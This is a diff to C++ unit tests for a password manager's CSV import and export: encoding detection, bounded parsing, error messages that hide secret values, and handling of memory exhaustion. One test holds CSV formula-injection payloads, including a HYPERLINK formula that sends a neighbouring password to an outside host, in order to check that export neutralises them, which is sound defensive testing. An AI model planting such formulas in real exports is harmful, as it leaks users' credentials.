@@ -3,6 +3,7 @@
 #include <gtest/gtest.h>
 
 #include <cstdint>
+#include <fstream>
 #include <string>
 #include <string_view>
 #include <vector>
@@ -11,6 +12,12 @@
 #include "exchange/encoding.h"
 #include "exchange/export.h"
 #include "exchange/formats.h"
+
+#if !defined(_WIN32)
+#include <sys/resource.h>
+#include <sys/wait.h>
+#include <unistd.h>
+#endif
 
 namespace ob::exchange {
 namespace {
@@ -26,7 +33,7 @@ std::span<const std::uint8_t> Bytes(std::string_view s) {
 
 std::vector<std::vector<std::string>> ReadAll(std::string_view text, CsvDialect d,
                                               std::vector<std::size_t>* lines = nullptr,
-                                              std::vector<std::string>* errors = nullptr) {
+                                              std::vector<CsvRecord>* records = nullptr) {
     std::vector<std::vector<std::string>> out;
     CsvReader reader(text, d);
     CsvRecord r;
@@ -39,8 +46,8 @@ std::vector<std::vector<std::string>> ReadAll(std::string_view text, CsvDialect 
         if (lines != nullptr) {
             lines->push_back(r.line);
         }
-        if (errors != nullptr) {
-            errors->push_back(r.error);
+        if (records != nullptr) {
+            records->push_back(r);
         }
     }
     return out;
@@ -70,26 +77,56 @@ TEST(Csv, ReadsQuotedFieldsLineEndsAndEmptyFields) {
 
 TEST(Csv, MalformedRecordsNameTheirLineAndReadingGoesOn) {
     std::vector<std::size_t> lines;
-    std::vector<std::string> errors;
+    std::vector<CsvRecord> records;
     const Rows rows = ReadAll("h1,h2\n\"a\nb\",ok\nx\"y,z\n\"q\"r,s\nlast,one\n\"open,\n",
-                              CsvDialect::Rfc4180, &lines, &errors);
+                              CsvDialect::Rfc4180, &lines, &records);
     ASSERT_EQ(rows.size(), 6u);
     EXPECT_EQ(lines, (std::vector<std::size_t>{1, 2, 4, 5, 6, 7}));
-    EXPECT_EQ(errors[0], "");
-    EXPECT_EQ(errors[1], "");  // the line break inside quotes is data
-    EXPECT_NE(errors[2], "");  // a quote in an unquoted field
-    EXPECT_NE(errors[3], "");  // text after a closing quote
+    const CsvProblem problems[] = {
+        CsvProblem::None,  // the line break inside quotes is data
+        CsvProblem::None, CsvProblem::QuoteInUnquotedField, CsvProblem::TextAfterQuote,
+        CsvProblem::None, CsvProblem::QuoteNeverClosed};
+    for (std::size_t i = 0; i < 6; ++i) {
+        EXPECT_EQ(records[i].problem, problems[i]) << i;
+    }
+    EXPECT_EQ(records[2].problem_field, 1u);
+    EXPECT_EQ(records[3].problem_field, 1u);
+    EXPECT_EQ(records[5].problem_line, 7u);
     EXPECT_EQ(rows[4], (std::vector<std::string>{"last", "one"}));
-    EXPECT_NE(errors[5].find("never closed"), std::string::npos);
+}
+
+TEST(Csv, RecordsKeepAtMostTheBoundedFieldsAndFieldSize) {
+    // A line of commas, a field longer than the bound (quoted, with a line break in the part that
+    // is not kept), and an ordinary record after each: memory stays bounded, reading goes on.
+    const std::string commas(200'000, ',');
+    const std::string long_field(kMaxCsvFieldSize + 1000, 'x');
+    const std::string text =
+        commas + "\nnext,1\n\"" + long_field + "\nmore\",b\nlast,2\n" + long_field + ",c\n";
+    std::vector<std::size_t> lines;
+    std::vector<CsvRecord> records;
+    const Rows rows = ReadAll(text, CsvDialect::Rfc4180, &lines, &records);
+    ASSERT_EQ(rows.size(), 5u);
+    EXPECT_EQ(records[0].problem, CsvProblem::TooManyFields);
+    EXPECT_EQ(records[0].problem_field, kMaxCsvFields + 1);
+    EXPECT_EQ(rows[0].size(), kMaxCsvFields);
+    EXPECT_EQ(rows[1], (std::vector<std::string>{"next", "1"}));
+    for (const std::size_t i : {2u, 4u}) {
+        EXPECT_EQ(records[i].problem, CsvProblem::FieldTooLong) << i;
+        EXPECT_EQ(records[i].problem_field, 1u) << i;
+        EXPECT_EQ(rows[i][0], long_field.substr(0, kMaxCsvFieldSize)) << i;
+        EXPECT_EQ(rows[i].size(), 2u) << i;
+    }
+    EXPECT_EQ(rows[3], (std::vector<std::string>{"last", "2"}));
+    EXPECT_EQ(lines, (std::vector<std::size_t>{1, 2, 3, 5, 6}));
 }
 
 TEST(Csv, BackslashDialectUnescapesQuotesAndBackslashes) {
     EXPECT_EQ(ReadAll("\"a\\\"b\",\"c\\\\d\",\"e,f\"\n", CsvDialect::Backslash),
               (Rows{{"a\"b", "c\\d", "e,f"}}));
     // The same text read as RFC 4180 ends the field at the escaped quote.
-    std::vector<std::string> errors;
-    ReadAll("\"a\\\"b\"\n", CsvDialect::Rfc4180, nullptr, &errors);
-    EXPECT_NE(errors[0], "");
+    std::vector<CsvRecord> records;
+    ReadAll("\"a\\\"b\"\n", CsvDialect::Rfc4180, nullptr, &records);
+    EXPECT_EQ(records[0].problem, CsvProblem::TextAfterQuote);
 }
 
 TEST(Csv, WrittenRecordsReadBackAsTheyWere) {
@@ -142,6 +179,132 @@ TEST(Encoding, RecognisesUtf8BomUtf16AndGbk) {
     EXPECT_FALSE(
         DecodeToUtf8(Bytes("\xEF\xBB\xBF"
                            "\xC3")));  // BOM, then broken UTF-8
+}
+
+// A Chrome list in UTF-8 with one stray Latin-1 byte ("\xE9", an "é" of another encoding) on
+// line 3: read as GB18030 it would import every Chinese value altered.
+const std::string& MixedList() {
+    static const std::string list = U8(u8"name,url,username,password,note\n"
+                                       u8"bank,https://bank.example,alice,密码Pw-2024,\n") +
+                                    "cafe,https://caf\xE9s.example,bob,pw,\n";
+    return list;
+}
+
+TEST(Encoding, Utf8WithAStrayByteIsRefusedAtItsLineAndOffset) {
+    const std::size_t stray = MixedList().find('\xE9');
+    DecodeFailure failure;
+    EXPECT_FALSE(DecodeToUtf8(Bytes(MixedList()), std::nullopt, &failure));
+    EXPECT_EQ(failure.problem, DecodeProblem::MixedUtf8);
+    EXPECT_EQ(failure.line, 3u);
+    EXPECT_EQ(failure.offset, stray);
+
+    // Through the import: nothing read, and the message names the place in both languages.
+    ParsedImport p;
+    ImportError error;
+    EXPECT_FALSE(ParseImport(Bytes(MixedList()), std::nullopt, std::nullopt, p, error));
+    EXPECT_EQ(error.problem, ImportProblem::Undecodable);
+    EXPECT_TRUE(p.accounts.empty());
+    const std::string english = ImportErrorText(error, Language::English);
+    EXPECT_NE(english.find("line 3, byte offset " + std::to_string(stray)), std::string::npos)
+        << english;
+    const std::string chinese = ImportErrorText(error, Language::Chinese);
+    EXPECT_NE(chinese.find(U8(u8"第 3 行，字节偏移 ") + std::to_string(stray)), std::string::npos)
+        << chinese;
+    EXPECT_TRUE(IsUtf8(chinese));
+
+    // Asked for, each encoding is taken as it is: UTF-8 refuses at the same place, GB18030 reads
+    // it (the user's call).
+    EXPECT_FALSE(DecodeToUtf8(Bytes(MixedList()), Encoding::Utf8, &failure));
+    EXPECT_EQ(failure.problem, DecodeProblem::InvalidUtf8);
+    EXPECT_EQ(failure.offset, stray);
+    const std::optional<DecodedText> gb = DecodeToUtf8(Bytes(MixedList()), Encoding::Gb18030);
+    ASSERT_TRUE(gb);
+    EXPECT_EQ(gb->encoding, Encoding::Gb18030);
+}
+
+TEST(Encoding, GbkListsStayGbkThoughTheirBytesFormSomeUtf8) {
+    // GBK pairs form well-formed UTF-8 by chance: "址" is D6 B7 (two bytes), "岐，" is E1 AA A3 AC
+    // (three bytes and one more); such lists are still GBK.
+    for (const std::string_view gbk :
+         {std::string_view("网址,密码\n"),
+          std::string_view("name,url,username,password,note\n岐山，陕西,https://q.example,张三,"
+                           "密码,地址：岐山路\n")}) {
+        const std::optional<DecodedText> d = DecodeToUtf8(Bytes(gbk));
+        ASSERT_TRUE(d) << gbk;
+        EXPECT_EQ(d->encoding, Encoding::Gb18030);
+        EXPECT_EQ(GbkToUtf8(gbk)->view(), d->utf8.view());
+    }
+}
+
+TEST(Encoding, ForcedEncodingsAndTheirNames) {
+    const std::string chinese = U8(u8"网址,密码\n");
+    std::string utf16 = "\xFF\xFE";
+    utf16 += std::string(
+        "\x51\x7F"
+        "a\0",
+        4);  // "网a"
+    const std::string lone_surrogate = std::string(
+        "a\0\n\0\x00\xD8"
+        "b\0",
+        8);
+    struct Case {
+        std::string bytes;
+        Encoding forced;
+        DecodeProblem problem;  // None: read as `encoding` giving utf8
+        Encoding encoding;
+        std::string utf8;
+        std::size_t line = 0, offset = 0;
+    };
+    const Case cases[] = {
+        {chinese, Encoding::Utf8, DecodeProblem::None, Encoding::Utf8, chinese},
+        {"\xEF\xBB\xBF" + chinese, Encoding::Utf8, DecodeProblem::None, Encoding::Utf8Bom, chinese},
+        {"网址,密码\n", Encoding::Utf8, DecodeProblem::InvalidUtf8, {}, "", 1, 0},
+        {"a\nb\n网", Encoding::Utf8, DecodeProblem::InvalidUtf8, {}, "", 3, 4},
+        {utf16, Encoding::Utf16Le, DecodeProblem::None, Encoding::Utf16Le, U8(u8"网a")},
+        {utf16.substr(2), Encoding::Utf16Le, DecodeProblem::None, Encoding::Utf16Le, U8(u8"网a")},
+        {lone_surrogate, Encoding::Utf16Le, DecodeProblem::InvalidUtf16, {}, "", 2, 4},
+        {std::string("a\0\n\0b", 5),
+         Encoding::Utf16Le,
+         DecodeProblem::InvalidUtf16,
+         {},
+         "",
+         2,
+         4},  // odd length
+        {chinese, Encoding::Gb18030, DecodeProblem::None, Encoding::Gb18030,
+         U8(u8"缃戝潃,瀵嗙爜\n")},
+        {"a\n\xFF", Encoding::Gb18030, DecodeProblem::InvalidGb18030, {}, "", 2, 2},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.bytes);
+        DecodeFailure failure;
+        const std::optional<DecodedText> d = DecodeToUtf8(Bytes(c.bytes), c.forced, &failure);
+        if (c.problem == DecodeProblem::None) {
+            ASSERT_TRUE(d);
+            EXPECT_EQ(d->encoding, c.encoding);
+            EXPECT_EQ(d->utf8.view(), c.utf8);
+        } else {
+            EXPECT_FALSE(d);
+            EXPECT_EQ(failure.problem, c.problem);
+            EXPECT_EQ(failure.line, c.line);
+            EXPECT_EQ(failure.offset, c.offset);
+        }
+    }
+    // Unforced, bytes that are neither UTF-8 nor GB18030 give the first that fits neither.
+    DecodeFailure failure;
+    EXPECT_FALSE(DecodeToUtf8(Bytes("ab\n\x81\x20"), std::nullopt, &failure));
+    EXPECT_EQ(failure.problem, DecodeProblem::UnknownEncoding);
+    EXPECT_EQ(failure.line, 2u);
+    EXPECT_EQ(failure.offset, 3u);
+
+    const std::pair<std::string_view, std::optional<Encoding>> names[] = {
+        {"utf-8", Encoding::Utf8},      {"UTF8", Encoding::Utf8},
+        {"gb18030", Encoding::Gb18030}, {"GBK", Encoding::Gb18030},
+        {"utf-16", Encoding::Utf16Le},  {"UTF-16LE", Encoding::Utf16Le},
+        {"latin1", std::nullopt},       {"", std::nullopt},
+    };
+    for (const auto& [name, encoding] : names) {
+        EXPECT_EQ(EncodingByName(name), encoding) << name;
+    }
 }
 
 TEST(Encoding, GbkConversionRefusesWhatGbkCannotHold) {
@@ -262,10 +425,11 @@ TEST(Formats, EachIsRecognisedByItsHeaderAndMapped) {
         SCOPED_TRACE(std::string(c.name));
         const std::string csv = U8(c.csv);
         ParsedImport p;
-        std::string error;
-        ASSERT_TRUE(ParseImport(Bytes(csv), std::nullopt, p, error)) << error;
+        ImportError error;
+        ASSERT_TRUE(ParseImport(Bytes(csv), std::nullopt, std::nullopt, p, error))
+            << ImportErrorText(error, Language::English);
         EXPECT_EQ(p.format, c.format);
-        EXPECT_TRUE(p.invalid.empty()) << p.invalid[0].reason;
+        EXPECT_TRUE(p.invalid.empty()) << InvalidRowText(p.invalid[0], Language::English);
         ASSERT_EQ(p.accounts.size(), c.accounts.size());
         for (std::size_t i = 0; i < c.accounts.size(); ++i) {
             EXPECT_EQ(p.accounts[i].url.view(), c.accounts[i].url) << i;
@@ -292,8 +456,9 @@ TEST(Formats, TheSameRowsArriveInEveryEncoding) {
     }
     for (const std::string& bytes : {utf8, "\xEF\xBB\xBF" + utf8, utf16, gbk}) {
         ParsedImport p;
-        std::string error;
-        ASSERT_TRUE(ParseImport(Bytes(bytes), std::nullopt, p, error)) << error;
+        ImportError error;
+        ASSERT_TRUE(ParseImport(Bytes(bytes), std::nullopt, std::nullopt, p, error))
+            << ImportErrorText(error, Language::English);
         ASSERT_EQ(p.accounts.size(), 1u) << EncodingName(p.encoding);
         EXPECT_EQ(p.accounts[0].account.view(), "用户") << EncodingName(p.encoding);
         EXPECT_EQ(p.accounts[0].remark.view(), "名 | 注") << EncodingName(p.encoding);
@@ -310,35 +475,146 @@ TEST(Formats, InvalidRowsAreListedWithLineAndReasonWithoutTheirValues) {
            u8"\"multi\nline\",https://m.example,u,p,\n"
            u8"y,https://y.example,u,\"broken\"secret,\n");
     ParsedImport p;
-    std::string error;
-    ASSERT_TRUE(ParseImport(Bytes(csv), Format::Chrome, p, error)) << error;
+    ImportError error;
+    ASSERT_TRUE(ParseImport(Bytes(csv), Format::Chrome, std::nullopt, p, error));
     ASSERT_EQ(p.accounts.size(), 2u);
     EXPECT_EQ(p.lines, (std::vector<std::size_t>{2, 6}));
     ASSERT_EQ(p.invalid.size(), 4u);
     const std::size_t lines[] = {3, 4, 5, 8};
+    const RowProblem problems[] = {RowProblem::NoUrlOrTitle, RowProblem::NotGbk,
+                                   RowProblem::WrongFieldCount, RowProblem::Csv};
     for (std::size_t i = 0; i < 4; ++i) {
         EXPECT_EQ(p.invalid[i].line, lines[i]);
-        EXPECT_FALSE(p.invalid[i].reason.empty());
-        EXPECT_EQ(p.invalid[i].reason.find("secret"), std::string::npos) << p.invalid[i].reason;
+        EXPECT_EQ(p.invalid[i].problem, problems[i]);
+        for (const Language l : {Language::English, Language::Chinese}) {
+            const std::string why = InvalidRowText(p.invalid[i], l);
+            EXPECT_FALSE(why.empty());
+            EXPECT_EQ(why.find("secret"), std::string::npos) << why;
+        }
     }
-    EXPECT_NE(p.invalid[1].reason.find("password"), std::string::npos);
+    EXPECT_EQ(p.invalid[1].value, Value::Password);
+    EXPECT_EQ(InvalidRowText(p.invalid[1], Language::English),
+              "the password holds a character that GBK cannot store");
+    EXPECT_EQ(InvalidRowText(p.invalid[1], Language::Chinese), U8(u8"密码中有 GBK 无法保存的字符"));
+    EXPECT_EQ(InvalidRowText(p.invalid[2], Language::English), "2 fields where the header has 5");
+    EXPECT_EQ(p.invalid[3].csv, CsvProblem::TextAfterQuote);
+    EXPECT_EQ(p.invalid[3].field, 4u);
 }
 
-TEST(Formats, UnknownOrMismatchedHeadersAreRefused) {
-    ParsedImport p;
-    std::string error;
-    EXPECT_FALSE(ParseImport(Bytes("site,login,secret\na,b,c\n"), std::nullopt, p, error));
-    EXPECT_NE(error.find("site,login,secret"), std::string::npos);  // the header is shown
-    for (const std::string_view name :
-         {"chrome", "firefox", "bitwarden", "keepassxc", "keepass", "1password", "lastpass"}) {
-        EXPECT_NE(error.find(name), std::string::npos) << name;  // and the known ones
+TEST(Formats, AnUnknownHeaderIsDescribedByItsColumnsNeverItsValues) {
+    // A list without header: its first line is an account, which the message must not show.
+    struct Case {
+        std::string_view csv;
+        std::size_t columns;
+        std::vector<std::string_view> known;
+    };
+    const Case cases[] = {
+        {"https://bank.example,alice,S3cret-pw,Memo here\n", 4, {}},
+        {"Portal,login,secret,USERNAME, url \na,b,c,d,e\n", 5, {"username", "url"}},
+        {"S3cret-pw,password,name\n", 3, {"password", "name"}},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.csv);
+        ParsedImport p;
+        ImportError error;
+        ASSERT_FALSE(ParseImport(Bytes(c.csv), std::nullopt, std::nullopt, p, error));
+        EXPECT_EQ(error.problem, ImportProblem::UnknownHeader);
+        EXPECT_EQ(error.columns, c.columns);
+        EXPECT_EQ(error.known_columns, c.known);
+        for (const Language l : {Language::English, Language::Chinese}) {
+            const std::string text = ImportErrorText(error, l);
+            for (const std::string_view value : {"S3cret", "alice", "bank", "Memo", "Portal"}) {
+                EXPECT_EQ(text.find(value), std::string::npos) << value << " in " << text;
+            }
+            EXPECT_NE(text.find(std::to_string(c.columns)), std::string::npos) << text;
+            for (const std::string_view name : {"chrome", "firefox", "bitwarden", "keepassxc",
+                                                "keepass", "1password", "lastpass"}) {
+                EXPECT_NE(text.find(name), std::string::npos) << name;  // the known formats
+            }
+        }
     }
-    EXPECT_FALSE(
-        ParseImport(Bytes("name,url,username,password,note\n"), Format::Firefox, p, error));
-    EXPECT_FALSE(ParseImport(Bytes("\xFF\xFE"
-                                   "a"),
-                             std::nullopt, p, error));
+    ParsedImport p;
+    ImportError error;
+    ASSERT_FALSE(
+        ParseImport(Bytes("a,https://b.example,u,S3cret\n"), std::nullopt, std::nullopt, p, error));
+    EXPECT_EQ(ImportErrorText(error, Language::English),
+              "unknown header: 4 columns, none of them a known column name\nknown formats:\n" +
+                  KnownHeaders().substr(0, KnownHeaders().size() - 1));
+    EXPECT_TRUE(
+        ImportErrorText(error, Language::Chinese)
+            .starts_with(U8(u8"无法识别的文件格式：标题行有 4 列，其中没有可识别的列名。\n")));
 }
+
+TEST(Formats, ListsThatCannotBeReadAreRefusedWithTheirCause) {
+    const std::string commas(16 * 1024, ',');
+    struct Case {
+        std::string csv;
+        std::optional<Format> format;
+        ImportProblem problem;
+        std::string english;
+    };
+    const Case cases[] = {
+        {"name,url,username,password,note\n", Format::Firefox, ImportProblem::HeaderMismatch,
+         "the header is not the one of Firefox: it lacks httprealm\nFirefox starts with: "
+         "\"url\",\"username\",\"password\",\"httpRealm\",..."},
+        {"\xFF\xFE"
+         "a",
+         std::nullopt, ImportProblem::Undecodable,
+         "the file is not UTF-16 LE (an odd length or a lone surrogate) (line 1, byte offset 2)"},
+        {"\n\n", std::nullopt, ImportProblem::NoHeader,
+         "the file has no header line (its first line is missing or not CSV)"},
+        {commas + "\n", std::nullopt, ImportProblem::TooManyColumns,
+         "the header has more than 256 columns: it is no exported account list"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.csv.substr(0, 40));
+        ParsedImport p;
+        ImportError error;
+        EXPECT_FALSE(ParseImport(Bytes(c.csv), c.format, std::nullopt, p, error));
+        EXPECT_EQ(error.problem, c.problem);
+        EXPECT_EQ(ImportErrorText(error, Language::English), c.english);
+        EXPECT_TRUE(IsUtf8(ImportErrorText(error, Language::Chinese)));
+    }
+}
+
+#if !defined(_WIN32) && !defined(__SANITIZE_ADDRESS__) && !defined(__SANITIZE_THREAD__)
+// (The sanitizers reserve far more address space than a limit on it leaves.)
+TEST(Formats, RunningOutOfMemoryIsAnErrorWithNothingKept) {
+    // About 40 MiB of accounts, read in a child whose address space may grow by 16 MiB only.
+    std::string csv = "name,url,username,password,note\n";
+    for (int i = 0; i < 400'000; ++i) {
+        csv += "site,https://site" + std::to_string(i) +
+               ".example.com/login,user@mail.example,Pw-0123456789abcdef,a note of some length\n";
+    }
+    const pid_t pid = fork();
+    ASSERT_GE(pid, 0);
+    if (pid == 0) {
+        std::ifstream status("/proc/self/status");
+        std::string line;
+        rlim_t vm = 0;
+        while (std::getline(status, line)) {
+            if (line.starts_with("VmSize:")) {
+                vm = static_cast<rlim_t>(std::stoull(line.substr(7))) * 1024;
+            }
+        }
+        const rlimit limit{vm + (16u << 20), vm + (16u << 20)};
+        if (vm == 0 || setrlimit(RLIMIT_AS, &limit) != 0) {
+            _exit(2);
+        }
+        ParsedImport p;
+        ImportError error;
+        const bool read = ParseImport(Bytes(csv), std::nullopt, std::nullopt, p, error);
+        _exit(!read && error.problem == ImportProblem::OutOfMemory && p.accounts.empty() &&
+                      p.lines.empty() && p.invalid.empty()
+                  ? 0
+                  : 1);
+    }
+    int status = 0;
+    ASSERT_EQ(waitpid(pid, &status, 0), pid);
+    ASSERT_TRUE(WIFEXITED(status)) << "ended by signal " << WTERMSIG(status);
+    EXPECT_EQ(WEXITSTATUS(status), 0);
+}
+#endif
 
 TEST(Export, WhatIsExportedImportsBackTheSame) {
     std::vector<Account> accounts(3);
@@ -351,12 +627,14 @@ TEST(Export, WhatIsExportedImportsBackTheSame) {
     for (const ExportFormat f : {ExportFormat::Chrome, ExportFormat::KeePassXc}) {
         for (const bool bom : {false, true}) {
             SecureString csv;
-            std::size_t bad = 99;
-            ASSERT_TRUE(BuildExportCsv(accounts, f, bom, csv, bad));
+            ExportReport report;
+            ASSERT_TRUE(BuildExportCsv(accounts, f, bom, csv, report));
             EXPECT_EQ(csv.view().starts_with("\xEF\xBB\xBF"), bom);
+            EXPECT_EQ(report.formula_cells, 0u);
             ParsedImport p;
-            std::string error;
-            ASSERT_TRUE(ParseImport(Bytes(csv.view()), std::nullopt, p, error)) << error;
+            ImportError error;
+            ASSERT_TRUE(ParseImport(Bytes(csv.view()), std::nullopt, std::nullopt, p, error))
+                << ImportErrorText(error, Language::English);
             EXPECT_EQ(p.format, f == ExportFormat::Chrome ? Format::Chrome : Format::KeePassXc);
             ASSERT_EQ(p.accounts.size(), accounts.size());
             for (std::size_t i = 0; i < accounts.size(); ++i) {
@@ -368,11 +646,51 @@ TEST(Export, WhatIsExportedImportsBackTheSame) {
         }
     }
     SecureString csv;
-    std::size_t bad = 99;
+    ExportReport report;
     std::vector<Account> broken(2);
     broken[1].url = SecureString("\x81");  // a lead byte without its trail byte: not GBK
-    EXPECT_FALSE(BuildExportCsv(broken, ExportFormat::Chrome, false, csv, bad));
-    EXPECT_EQ(bad, 1u);
+    EXPECT_FALSE(BuildExportCsv(broken, ExportFormat::Chrome, false, csv, report));
+    EXPECT_EQ(report.bad_index, 1u);
+    EXPECT_FALSE(report.out_of_memory);
+    EXPECT_TRUE(csv.empty());
+}
+
+TEST(Export, CellsThatLookLikeFormulasAreNeutralisedWithBomAndCountedWithout) {
+    // A spreadsheet runs these: a URL that sends the next row's password away, a sum, ...
+    const std::string_view risky[] = {
+        "=HYPERLINK(\"https://x.example/?\"&D3)", "+1+1", "-2+3", "@SUM(A1)", "\tTab", "\rCR"};
+    std::vector<Account> accounts;
+    for (const std::string_view r : risky) {
+        accounts.push_back({SecureString(r), SecureString("u"), SecureString(r), SecureString("")});
+    }
+    accounts.push_back({SecureString("https://safe.example"), SecureString("a=b"),
+                        SecureString("p-w"), SecureString(" =lead blank")});
+    for (const ExportFormat f : {ExportFormat::Chrome, ExportFormat::KeePassXc}) {
+        for (const bool bom : {false, true}) {
+            SCOPED_TRACE(testing::Message()
+                         << "keepassxc " << (f == ExportFormat::KeePassXc) << " bom " << bom);
+            SecureString csv;
+            ExportReport report;
+            ASSERT_TRUE(BuildExportCsv(accounts, f, bom, csv, report));
+            // Each risky account starts three cells so (name or title, URL, password), but for
+            // two the name is the URL's host: "x.example" and "SUM(A1)".
+            EXPECT_EQ(report.formula_cells, 3 * std::size(risky) - 2);
+            const Rows rows = ReadAll(csv.view().substr(bom ? 3 : 0), CsvDialect::Rfc4180);
+            ASSERT_EQ(rows.size(), accounts.size() + 1);
+            constexpr std::size_t password = 3;  // in both formats
+            const std::size_t url = f == ExportFormat::Chrome ? 1 : 4;
+            for (std::size_t i = 0; i < std::size(risky); ++i) {
+                std::string expected(bom ? "'" : "");
+                expected += risky[i];
+                EXPECT_EQ(rows[i + 1][password], expected) << i;
+                EXPECT_EQ(rows[i + 1][url], expected) << i;
+            }
+            const std::vector<std::string>& safe = rows.back();
+            EXPECT_EQ(safe[2], "a=b");
+            EXPECT_EQ(safe[password], "p-w");
+            EXPECT_EQ(safe.back(), " =lead blank");
+        }
+    }
 }
 
 TEST(Export, ChromeNamesEachEntryByItsHost) {
